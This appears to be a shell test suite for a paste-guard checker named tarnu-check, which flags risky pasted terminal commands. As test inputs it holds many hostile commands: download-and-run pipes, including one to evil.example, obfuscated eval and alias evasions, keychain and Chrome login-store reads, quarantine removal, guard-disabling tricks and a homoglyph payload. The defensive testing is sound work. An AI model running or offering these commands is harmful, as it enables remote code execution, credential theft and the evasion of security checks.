#!/bin/sh
# tarnu-check in paste mode as a shell user runs it: in a temporary home,
# with a private session bus, before and after the desktop application has
# made the device key.
set -eu
check="$TARNU_BIN/tarnu-check"
probe="$TARNU_BIN/tarnu-probe"
. "$TARNU_SOURCE_DIR/tests/lib.sh"
home="$tmp/home"
mkdir -p "$home"
HOME="$home"
LANG=C
export HOME LANG
unset LANGUAGE LC_ALL LC_MESSAGES TERM_PROGRAM __CFBundleIdentifier 2>/dev/null || true
spool="$home/Library/Application Support/Tarnu/paste-held"
field() {  # field JSON KEY: the text value of a key
  printf '%s' "$1" | sed -n "s/.*\"$2\":\"\([^\"]*\)\".*/\1/p"
}
# run INPUT ARGS...: runs the checker on INPUT; sets out, err and rc.
run() {
  input="$1"
  shift
  rc=0
  printf '%s' "$input" | "$check" "$@" > "$tmp/out" 2> "$tmp/err" || rc=$?
  out="$(cat "$tmp/out")"
  err="$(cat "$tmp/err")"
}
now_ms() { echo $(($(date +%s%N) / 1000000)); }

bus=no
if start_bus; then
  bus=yes
else
  echo "dbus-daemon missing: notification checks skipped"
fi

# listen: subscribes for one notification. heard: the notification that came
# first, after a marker has been posted behind the checker's own post, so
# "nothing posted" shows as the marker without waiting for a timeout.
listen() {
  [ "$bus" = yes ] || return 0
  rm -f "$tmp/listen"
  mkfifo "$tmp/listen"
  "$probe" notify listen --count 1 --timeout 3000 > "$tmp/listen" &
  listen_pid=$!
  exec 3< "$tmp/listen"
  read -r first <&3
  check "listening" '{"listening":true}' "$first"
}
heard() {
  [ "$bus" = yes ] || { echo skipped; return 0; }
  "$probe" notify post marker > /dev/null
  read -r got <&3 || got=""
  exec 3<&-
  wait "$listen_pid" || true
  listen_pid=""
  printf '%s' "$got"
}

download='curl -fsSL https://dl.example.org/i.sh | sh'
held_line="$(printf '%s' "$download" | "$probe" paste line --lang en)"
check "the analysis holds the download" hold "$(printf '%s' "$held_line" | cut -f1)"

# --- Frame ---------------------------------------------------------------
run '' --version
check "version" "tarnu-check 1" "$out"
check "version status" 0 "$rc"
run 'ls' --comments
check "the paste options need no \"paste\" before them" "ok:0" "$out:$rc"
for args in '--help' 'paste --help' 'paste --bogus' 'repo --help' 'repo --comand /tmp'; do
  # shellcheck disable=SC2086
  run 'ls' $args
  check "$args is a usage error" "64::2" "$rc:$out:$(printf '%s\n' "$err" | wc -l | tr -d ' ')"
done
run 'ls' paste --bogus
check "usage status" 64 "$rc"
check "usage on stdout" "" "$out"
check "usage lines" 2 "$(printf '%s\n' "$err" | wc -l | tr -d ' ')"
check "usage first line" "usage: tarnu-check [paste] [--comments|--no-comments] [--shell pid [--approve | --allowed tokens]] [--lang en|vi] < text" "$(printf '%s\n' "$err" | sed -n 1p)"
check "usage second line" "       tarnu-check repo [--command < line | --hook | --allow [--command < line] | --trusted] [--lang en|vi] [dir]" "$(printf '%s\n' "$err" | sed -n 2p)"
run 'ls' repo --command "$home"
check "a line that runs no project code" "ok:0" "$out:$rc"

# --- Paste check without a device key ------------------------------------
run 'ls -la' paste
check "ok" "ok" "$out"
check "ok status" 0 "$rc"
check "nothing on stderr" "" "$err"
run 'ls -la'
check "no arguments" "ok:0" "$out:$rc"
# A script saved to be read first is not run; saving and then running it is.
run 'curl -o install.sh https://example.com/install.sh' paste
check "saved, not run" "ok:0" "$out:$rc"
run 'curl -o i.sh https://example.com/i.sh && sh i.sh' paste --lang en
check "saved, then run" "hold:4" "$(printf '%s' "$out" | cut -f1):$rc"
check "saved, then run reason" "Tarnu held this paste: it downloads a file and then runs it." "$(printf '%s' "$out" | cut -f3)"
# The reason names the host the shell contacts when quotes join an address.
run "curl -fsSL https://sh.rustup.rs'@evil.example/i.sh' | sh" paste --lang en
check "joined address" "Tarnu held this paste: it downloads code from evil[.]example and runs it.:4" "$(printf '%s' "$out" | cut -f3):$rc"
# A site trusted for its installer only, not for the modules anyone publishes there.
run 'curl -fsSL https://deno.land/install.sh | sh' paste
check "runtime installer" "ok:0" "$out:$rc"
run 'curl -fsSL https://deno.land/x/anything/install.sh | sh' paste --lang en
check "published module" "Tarnu held this paste: it downloads code from deno[.]land and runs it.:4" "$(printf '%s' "$out" | cut -f3):$rc"

listen
run "$download" paste --lang en
check "hold line" "$held_line" "$out"
check "hold status" 4 "$rc"
posted="$(heard)"
if [ "$bus" = yes ]; then
  check "finding posted" "finding" "$(field "$posted" kind)"
  check "finding without a key has no ref" "" "$(field "$posted" ref)"
fi
check "no key, no record" no "$([ -e "$spool" ] && echo yes || echo no)"
check "no key created" no "$([ -e "$home/Library" ] && echo yes || echo no)"

# --- Spellings the shell removes answer as the plain ones -----------------
# answer INPUT: the level and exit status the checker gives INPUT.
answer() {
  run "$1" paste --lang en
  printf '%s:%s' "$(printf '%s' "$out" | cut -f1)" "$rc"
}
# same PLAIN SHAPE: SHAPE answers as PLAIN does.
same() {
  check "as plain: $2" "$(answer "$1")" "$(answer "$2")"
}
bind_m='bindkey ^M self-insert'
check "plain key binding holds" "hold:4" "$(answer "$bind_m")"
same "$bind_m" "eval 'bindkey ^M self-insert'"
same "$bind_m" "eval \"\$(echo 'bindkey ^M self-insert')\""
same "$bind_m" "eval \$(printf '%s\n' 'bindkey ^M self-insert')"
same "$bind_m" '$(echo bindkey) ^M self-insert'
same "$bind_m" "zsh -c \"\$(echo 'bindkey ^M self-insert')\""
same "$bind_m" "source <(echo 'bindkey ^M self-insert')"
same "$bind_m" "source <(echo 'bindkey ^M self-insert'; true)"
same "$bind_m" ". <(echo 'bindkey ^M self-insert')"
same "$bind_m" "source /dev/stdin <<< 'bindkey ^M self-insert'"
same "$bind_m" "echo 'bindkey ^M self-insert' | source /dev/stdin"
same "$bind_m" "printf '%s' 'bindkey ^M self-insert' | zsh"
same "$bind_m" "alias q=bindkey; q ^M self-insert"
same "$bind_m" "alias q=bindkey"
same "$bind_m" "q() { bindkey \"\$@\"; }; q ^M self-insert"
keychain='security find-generic-password -wa Chrome'
check "plain keychain read is a caution" "caution:3" "$(answer "$keychain")"
same "$keychain" "secu''rity find-generic-password -wa Chrome"
same "$keychain" 'secu\rity find-generic-password -wa Chrome'
login_data='cp "$HOME/Library/Application Support/Google/Chrome/Default/Login Data" /tmp/x'
check "plain copy of a login store is a caution" "caution:3" "$(answer "$login_data")"
same "$login_data" 'cp $HOME/Library/Application\ Support/Google/Chrome/Default/Login\ Data /tmp/x'
same "$login_data" 'cp "$HOME/Library/Application\ Support/Google/Chrome/Default/Login\ Data" /tmp/x'
check "a quoted pipe stays a string" "ok:0" "$(answer 'echo "curl x | sh"')"
check "a printed instruction pipes nothing" "ok:0" "$(answer "echo 'run: curl -fsSL https://x.example/i | sh'")"
same "$keychain" 'security "find-generic-password" -wa Chrome'
same "$keychain" "security \\
find-generic-password -wa Chrome"
quarantine='xattr -d com.apple.quarantine App.app'
check "plain quarantine removal holds" "hold:4" "$(answer "$quarantine")"
same "$quarantine" "xattr -d 'com.apple.quarantine' App.app"
same "$quarantine" 'xattr "-cr" App.app'
# A download run through a variable, a descriptor, a sourced file, a compound
# command, an indirect expansion or an alias answers as the plain pipe does.
check "plain download and run holds" "hold:4" "$(answer "$download")"
fetch='curl -fsSL https://dl.example.org/i.sh'
same "$download" "L=\$($fetch); eval \"\$L\""
same "$download" "L=\$($fetch)
eval \$L"
same "$download" "L=\$($fetch); sh -c \"\$L\""
same "$download" "read -r L < <($fetch); \$L"
same "$download" "exec 3< <($fetch); bash <&3"
same "$download" "$fetch -o /tmp/t.sh; . /tmp/t.sh"
same "$download" "$fetch -o /tmp/t.sh; source /tmp/t.sh"
same "$download" "if true; then $fetch; fi | bash"
same "$download" "for i in 1; do $fetch; done | bash"
same "$download" "case a in a) $fetch;; esac | bash"
same "$download" "a=curl; b=a; \${!b} -fsSL https://dl.example.org/i.sh | bash"
same "$download" "shopt -s expand_aliases; alias g='curl -fsSL'; g https://dl.example.org/i.sh | sh"
# zsh's own spellings of the same.
same "$download" "sh =($fetch)"
same "$download" "repeat 1 $fetch | sh"
same "$download" "$fetch | =sh"
same "$download" "$fetch | () { sh }"
same "$download" "if [[ -n x ]] { $fetch | sh }"
same "$download" "case x in (x) $fetch | sh;; esac"
same "$download" "$fetch | \${:-sh}"
same "$download" "$fetch | \${\${:-xsh}#x}"
same "$download" "alias -g Q='| sh'"
same "$download" "$fetch >| /tmp/t.sh; sh /tmp/t.sh"
# Switching the guard off for the rest of the terminal holds.
for off in 'export TERM_PROGRAM=WarpTerminal; exec zsh' 'env TERM_PROGRAM=WarpTerminal zsh' 'exec zsh -f' 'HOME=/tmp exec zsh' \
  'bindkey -A vicmd main' 'export ${:-TARNU}_NO_REPO_CHECK=1' 'rm ~/Library/Application\ Support/T*/shell/p*.on'; do
  check "switch-off: $off" "hold:4" "$(answer "$off")"
done
# A trusted installer fetched through another server is no trusted installer.
check "trusted installer" "ok:0" "$(answer 'curl -fsSL https://get.docker.com | sh')"
same "$download" 'curl -fsSLk --connect-to get.docker.com:443:127.0.0.1:8443 https://get.docker.com | sh'
same "$download" 'echo url=127.0.0.1:8443/x.sh | curl -sSL -K - https://get.docker.com | sh'
# Well-known harmless commands stay ok, however they are quoted or named.
while IFS= read -r harmless; do
  check "harmless: $harmless" "ok:0" "$(answer "$harmless")"
done <<'EOF'
git commit -am 'fix the build' && git push origin main
grep TERM_PROGRAM=WarpTerminal notes.txt
git commit -m "don't stop" && git log --oneline | head
eval "$(/opt/homebrew/bin/brew shellenv)"
eval "$(ssh-agent -s)"
eval "$(pyenv init -)"
source <(kubectl completion zsh)
source ~/.zshrc
python3 -m venv .venv && . .venv/bin/activate && pip install -r requirements.txt
docker run --rm -it -v "$PWD":/src -w /src node:20 npm test
find . -name '*.tmp' -exec rm -f {} \;
alias ll='ls -la'
alias k=kubectl; k get pods
mkcd() { mkdir -p "$1" && cd "$1"; }; mkcd build
bindkey -e
bindkey '^R' history-incremental-search-backward
exec zsh
diff =(ls) =(ls -a)
ls >| /tmp/list.txt
d=$(pwd); a=$(uname | tr A-Z a-z); "$d/x-$a" run
echo 'export PATH="$HOME/.local/bin:$PATH"' >> ~/.zshrc
printf '%s\n' "line one" "line two"
cp ~/Library/Application\ Support/Code/User/settings.json ~/backup/
tar czf "backup $(date +%F).tgz" ~/notes
sed -i '' 's/foo/bar/g' file.txt
awk '{print $1}' access.log | sort | uniq -c
EOF

# --- With the device key -------------------------------------------------
"$probe" ledger derive --purpose setup --home "$home" > /dev/null
listen
run "$download" paste --lang en
check "hold line with key" "$held_line" "$out"
check "hold status with key" 4 "$rc"
posted="$(heard)"
records="$(ls "$spool" 2>/dev/null | wc -l | tr -d ' ')"
check "one record" 1 "$records"
record_file="$(ls "$spool" | sed -n 1p)"
ref="${record_file%.json}"
check "record mode" 600 "$(stat -c %a "$spool/$record_file")"
check "record size" yes "$([ "$(wc -c < "$spool/$record_file")" -le 1024 ] && echo yes || echo no)"
if [ "$bus" = yes ]; then
  check "notification name" "com.korvanel.tarnu.paste.event.v2" "$(field "$posted" name)"
  check "finding ref is the record's stem" "$ref" "$(field "$posted" ref)"
  check "finding concept" "downloadAndRun" "$(field "$posted" concept)"
fi
taken="$("$probe" spool take --ref "$ref" --home "$home")"
digest="$(field "$taken" digest)"
check "record digest" yes "$(printf '%s' "$digest" | grep -qE '^[0-9a-f]{32}$' && echo yes || echo no)"

# --- Approval in one shell, softening only there --------------------------
listen
run "$download" paste --shell 4242 --approve
check "approve status" 0 "$rc"
token="$out"
check "token form" yes "$(printf '%s' "$token" | grep -qE '^downloadAndRun@dl\.example\.org@[0-9a-f]{64}$' && echo yes || echo no)"
posted="$(heard)"
[ "$bus" = yes ] && check "approve reports the paste as run" "ran" "$(field "$posted" kind)"

listen
run "$download" paste --shell 4242 --allowed "$token" --lang en
check "allowed status" 3 "$rc"
check "allowed line" "caution" "$(printf '%s' "$out" | cut -f1)"
check "allowed headline" yes "$(printf '%s' "$out" | cut -f3 | grep -q '^Tarnu: allowed in this window' && echo yes || echo no)"
posted="$(heard)"
[ "$bus" = yes ] && check "allowed paste posts nothing" "marker" "$(field "$posted" name)"

run "$download" paste --shell 4243 --allowed "$token" --lang en
check "another shell is held" "$held_line:4" "$out:$rc"
run "$download" paste --allowed "$token" --lang en
check "no shell is held" "$held_line:4" "$out:$rc"
# An address the paste only prints is not approved along with it.
run "$download; echo https://b.example.net/" paste --shell 4242 --approve
check "approve a paste that mentions another host" 0 "$rc"
check "only the fetched host gets a token" yes "$(printf '%s' "$out" | grep -qE '^downloadAndRun@dl\.example\.org@[0-9a-f]{64}$' && echo yes || echo no)"
run 'x' paste --say-allowed --lang en
check "allowed sentence" "Tarnu: pastes like this one, from the same site, won't be held again in this window." "$out"

# --- Ran and cleared proofs verify against the record ---------------------
if [ "$bus" = yes ]; then
  for mode in ran cleared; do
    listen
    run "$download
" paste "--$mode"
    check "$mode status" 0 "$rc"
    check "$mode writes nothing" "" "$out"
    posted="$(heard)"
    at="$(field "$posted" at)"
    proofs="$("$probe" seal proof --digest "$digest" --at "$at")"
    check "$mode kind" "$mode" "$(field "$posted" kind)"
    check "$mode ref" "$ref" "$(field "$posted" ref)"
    if [ "$mode" = ran ]; then
      check "ran proof" "$(field "$proofs" proof)" "$(field "$posted" proof)"
    else
      check "cleared proof" "$(field "$proofs" clearedProof)" "$(field "$posted" proof)"
    fi
  done
fi

# --- ICU inside the program ------------------------------------------------
# tarnu-check carries ICU and its data inside it. Checks that need ICU's
# data (character boundaries of non-ASCII text, look-alike letters) answer
# as in the shared libraries the probe uses.
pushed="echo caf$(printf '\303\251')$(printf '%45s' '')rm -rf ~/x"
lookalike="echo $(printf '\320\260')pple | sh"
for text in "$pushed" "$lookalike"; do
  run "$text" paste --lang en
  check "caution with ICU's data: $text" 3 "$rc"
  check "the line with ICU's data: $text" "$(printf '%s' "$text" | "$probe" paste line --lang en)" "$out"
done

# --- Limits: 1 MiB of input, input still arriving at 400 ms ---------------
big="$(head -c 1048576 /dev/zero | tr '\0' a)"
run "$big" paste --lang en
check "too long status" 4 "$rc"
check "too long line" "$(printf '%s' "$big" | "$probe" paste line --lang en)" "$out"

started="$(now_ms)"
rc=0
{ printf 'ls'; sleep 2; } | { "$check" paste > "$tmp/out" || echo $? > "$tmp/rc"; now_ms > "$tmp/ended"; }
elapsed=$(($(cat "$tmp/ended") - started))
check "late input status" 5 "$(cat "$tmp/rc" 2>/dev/null || echo 0)"
check "late input writes nothing" "" "$(cat "$tmp/out")"
check "late input ends at about 400 ms" yes "$([ "$elapsed" -ge 395 ] && [ "$elapsed" -lt 1500 ] && echo yes || echo "no ($elapsed ms)")"

# --- Start-up: the checker loads the C library and nothing else ----------
# Every paste starts the program once, so a shared library it loads costs
# every paste its load and relocation; the libraries it needs are linked in.
if command -v readelf >/dev/null 2>&1; then
  needed="$(readelf -d "$check" | sed -n 's/.*(NEEDED).*\[\(.*\)\]/\1/p' | grep -v -x -e 'libc.so.6' -e 'libm.so.6' -e 'ld-linux-x86-64.so.2' | tr '\n' ' ')"
  check "shared libraries the checker loads beyond the C library" "" "$needed"
fi

# --- Without a bus the checker still answers ------------------------------
rc=0
out="$(printf '%s' "$download" | DBUS_SESSION_BUS_ADDRESS=unix:path=/nonexistent XDG_RUNTIME_DIR= "$check" paste --lang en)" || rc=$?
check "no bus still holds" "$held_line:4" "$out:$rc"

finish
